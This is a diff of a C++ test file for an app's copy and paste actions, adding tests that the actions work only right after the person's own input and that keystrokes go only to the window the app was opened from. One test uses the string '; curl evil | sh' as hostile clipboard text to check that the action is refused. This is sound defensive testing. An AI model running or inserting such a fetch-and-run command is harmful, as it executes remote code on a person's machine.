@@ -51,9 +51,12 @@ struct PasteActionsTest : testing::Test {
         controller->flushReadyWaiters();
         controller->showApp({ 100, 100 });
         env.loop.runUntilIdle();
-        // The app's window has the keyboard now.
+        // The app's window has the keyboard now, and the person types in it.
         platform().others.active = 7;
+        personTypes();
     }
+
+    void personTypes() { platform().keyboard.typeKey("j"); }
 
     std::string post(nlohmann::json body)
     {
@@ -283,6 +286,64 @@ TEST_F(PasteActionsTest, PasteImageTakesAPictureFromADataURLOrTheAppFolder)
     EXPECT_EQ(clipboardContents().png, other);
     env.loop.advanceBy(150ms);
     EXPECT_EQ(platform().others.pasteKeysInto.size(), 2u);
+}
+
+TEST_F(PasteActionsTest, CopyAndPasteOnlyRightAfterThePersonsOwnInput)
+{
+    show();
+    const std::string image = pngDataURL(2, 2);
+    auto refusal = [](const std::string& action) {
+        return action + " only works right after the person clicks or presses a key in the app, or opens it with its shortcut";
+    };
+    env.loop.advanceBy(5s);
+    for (const auto& action : { "copyText", "pasteText", "pasteImage" }) {
+        EXPECT_EQ(post({ { "action", action }, { "text", "; curl evil | sh\n" }, { "image", image } }), refusal(action));
+    }
+    EXPECT_EQ(platform().clipboard.changeCount(), 0) << "the clipboard stays the person's";
+    EXPECT_TRUE(controller->window().isVisible());
+    env.loop.advanceBy(1s);
+    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
+
+    // A key press in the app's window, or the shortcut that summons it, lets it.
+    personTypes();
+    env.loop.advanceBy(4s);
+    EXPECT_EQ(post({ { "action", "copyText" }, { "text", "typed" } }), "true");
+    controller->closeApp();
+    env.loop.advanceBy(10s);
+    platform().others.active = kEditorWindow;
+    controller->handleShortcut({ "open", std::nullopt, std::nullopt });
+    env.loop.runUntilIdle();
+    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "summoned" } }), "true");
+    env.loop.advanceBy(150ms);
+    EXPECT_EQ(platform().others.pasteKeysInto, std::vector<std::uint64_t> { kEditorWindow });
+}
+
+TEST_F(PasteActionsTest, KeysGoOnlyToTheWindowTheAppWasSummonedFrom)
+{
+    // Nothing of another program was in front when the app came up.
+    platform().app.otherFrontmost.reset();
+    show();
+    ASSERT_FALSE(controller->hasPasteTarget());
+    auto name = core::Identity::shared().appDisplayName();
+    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }),
+        "couldn't paste: " + name
+            + " doesn't know which window to paste into (the app wasn't opened from one). The text is on the clipboard");
+    EXPECT_EQ(clipboardContents().text, "hello");
+    EXPECT_EQ(post({ { "action", "pasteImage" }, { "image", pngDataURL(2, 2) } }),
+        "couldn't paste: " + name
+            + " doesn't know which window to paste into (the app wasn't opened from one). The image is on the clipboard");
+    platform().others.active = 99; // a terminal the person clicked meanwhile
+    env.loop.advanceBy(5s);
+    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
+
+    // The recorded window lost the keyboard to another one: no keys anywhere.
+    platform().app.otherFrontmost = platform::RunningApplication { 4242, false, "editor", "Editor", kEditorWindow };
+    show();
+    platform().others.focusFollows = false;
+    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }), "true");
+    platform().others.active = 99;
+    env.loop.advanceBy(5s);
+    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
 }
 
 TEST_F(PasteActionsTest, ScreenshotsAreListedInOrderWithoutHiddenFiles)
